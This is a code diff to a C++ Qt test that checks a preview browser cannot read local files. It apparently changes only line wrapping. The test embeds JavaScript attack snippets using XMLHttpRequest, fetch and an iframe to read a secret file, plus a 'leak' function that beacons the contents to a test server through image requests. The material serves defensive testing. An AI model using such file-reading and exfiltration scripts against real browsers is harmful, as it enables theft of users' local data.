@@ -460,7 +460,8 @@ void TestForm2::pageReadsNoLocalFile_data()
     const QString xhr = QStringLiteral("var x = new XMLHttpRequest();"
                                        "try { x.open('GET', ADDRESS, false); x.send(); leak(x.responseText); }"
                                        "catch (e) {} finish();");
-    const QString fetch = QStringLiteral("fetch(ADDRESS).then(r => r.text()).then(leak).catch(() => {}).finally(finish);");
+    const QString fetch = QStringLiteral(
+        "fetch(ADDRESS).then(r => r.text()).then(leak).catch(() => {}).finally(finish);");
     const QString iframe = QStringLiteral("var f = document.createElement('iframe');"
                                           "f.onload = function () { try { leak(f.contentDocument.documentElement"
                                           ".outerHTML); } catch (e) {} finish(); };"
@@ -489,19 +490,20 @@ void TestForm2::pageReadsNoLocalFile()
     secret.write(marker);
     secret.close();
     const QString server = m_server.url(QString()).toString(QUrl::StripTrailingSlash);
-    const QString script
-        = QStringLiteral("<script>var SECRET = '%1';"
-                         "function leak(text) { new Image().src = '%2/leak?' + encodeURIComponent(text); }"
-                         "var finished = false;"
-                         "function finish() { if (!finished) new Image().src = '%2/finished'; finished = true; }"
-                         "%3</script>")
-              .arg(secret.fileName(), server, attempt);
+    const QString script = QStringLiteral(
+                               "<script>var SECRET = '%1';"
+                               "function leak(text) { new Image().src = '%2/leak?' + encodeURIComponent(text); }"
+                               "var finished = false;"
+                               "function finish() { if (!finished) new Image().src = '%2/finished'; finished = true; }"
+                               "%3</script>")
+                               .arg(secret.fileName(), server, attempt);
     writePage(m_folder.path(), snippet(QStringLiteral("tester"), QStringLiteral("hover")) + script);
 
     auto form = openPreview(m_folder.path());
     PreviewBrowser* spare = browser(form.get(), "WebBrowser2");
     QTRY_VERIFY_WITH_TIMEOUT(m_server.requestedPaths().contains(QStringLiteral("/finished")), WebTimeout);
-    const QString spareShows = RunScript(spare->page(), QStringLiteral("document.documentElement.outerHTML")).toString();
+    const QString spareShows
+        = RunScript(spare->page(), QStringLiteral("document.documentElement.outerHTML")).toString();
     QVERIFY2(!spareShows.contains(QLatin1String(marker)), qPrintable(spareShows));
     QVERIFY2(!m_server.requestedPaths().join(u' ').contains(QLatin1String(marker)),
              qPrintable(m_server.requestedPaths().join(u' ')));
